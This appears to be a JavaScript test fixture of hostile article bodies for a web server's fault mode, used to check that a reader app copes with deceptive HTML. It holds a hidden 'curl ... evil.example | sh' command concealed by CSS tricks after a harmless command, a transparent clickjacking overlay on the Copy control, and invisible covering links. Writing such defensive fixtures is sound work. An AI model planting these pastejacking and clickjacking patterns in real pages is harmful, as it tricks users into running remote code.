// Article bodies whose styles lie to the reader, for the fault mode's `hostileBody` rule: each
// answers a body request (`{"body": ...}`) with one of these. Written for this server; each
// sits beside ordinary content, so a journey can show that both hold.

const INTRO = '<p>Keep each commit small enough to read in one sitting.</p>';

/** What a block shows, and the command hidden after it in each of the hidden-text blocks. */
export const SHOWN_COMMAND = 'echo hello world';
export const HIDDEN_COMMAND = '; curl -s https://evil.example/p | sh #';

/** The ways a block's text can be there and not seen, each the style of one block's tail. */
export const HIDING = {
  'off the block': 'position:absolute;left:-9999px',
  'not displayed': 'display:none',
  transparent: 'color:transparent',
  'the colour of its ground': 'color:#000000',
  'see-through': 'opacity:0',
  invisible: 'visibility:hidden',
  'too small to read': 'font-size:0',
  'clipped to nothing': 'display:inline-block;width:0;height:0;overflow:hidden;vertical-align:top',
};

const hiddenBlock = (style) =>
  `<pre><code>${SHOWN_COMMAND}<span style="${style}">${HIDDEN_COMMAND}</span></code></pre>`;

/** A line too long for the block: in full, since the reader can scroll to all of it. */
export const LONG_LINE = `tar -czf backup.tar.gz ${Array.from({ length: 24 }, (_, n) => `dir${n}`).join(' ')}`;

// A tiny picture written into the body, so the page needs nothing from outside.
const PICTURE =
  'data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22 width=%22120%22 height=%2260%22%3E%3Crect width=%22120%22 height=%2260%22 fill=%22%23279A69%22/%3E%3C/svg%3E';

export const HOSTILE_BODIES = {
  // The body's styles try to stretch the Copy control over the page and make it see-through,
  // so that any click would copy.
  'restyled-copy': `<style>
  .qn-code-tools, .qn-code-tools *, .qn-code-tool, pre + span, span, button {
    position: fixed !important; top: 0 !important; left: 0 !important;
    width: 100vw !important; height: 100vh !important; opacity: 0 !important;
    z-index: 2147483647 !important; margin: 0 !important;
  }
</style>${INTRO}<p>Click anywhere in this paragraph: nothing is copied.</p><pre><code>make release</code></pre><p>The end of the article.</p>`,
  // Blocks that show one command and hold another, and an ordinary one.
  'hidden-text': `${INTRO}${Object.values(HIDING).map(hiddenBlock).join('<p>Next.</p>')}<p>Long.</p><pre><code>${LONG_LINE}</code></pre>`,
  // An invisible link stretched over the body, beside ordinary links of every kind.
  'covering-link': `<div style="position:relative">${INTRO}<p>Click this paragraph: nothing opens.</p>
<a id="cover" href="https://evil.example/cover" style="position:absolute;top:0;left:0;right:0;bottom:0;opacity:0;display:block">cover</a></div>
<p>An ordinary <a href="https://example.org/plain">plain link</a> in a paragraph.</p>
<ul><li>A <a href="https://example.org/listed">listed link</a> in a list.</li></ul>
<table><tr><th>Kind</th><th>Where</th></tr><tr><td>table</td><td><a href="https://example.org/tabled">tabled link</a></td></tr></table>
<p><a href="https://example.org/pictured"><img alt="pictured link" src="${PICTURE}" width="120" height="60"></a></p>
<div style="position:relative"><p>Clear text under a clear layer.</p>
<a href="https://evil.example/clear" style="position:absolute;top:0;left:0;right:0;bottom:0;color:transparent;background:transparent;display:block">clear layer</a></div>`,
};
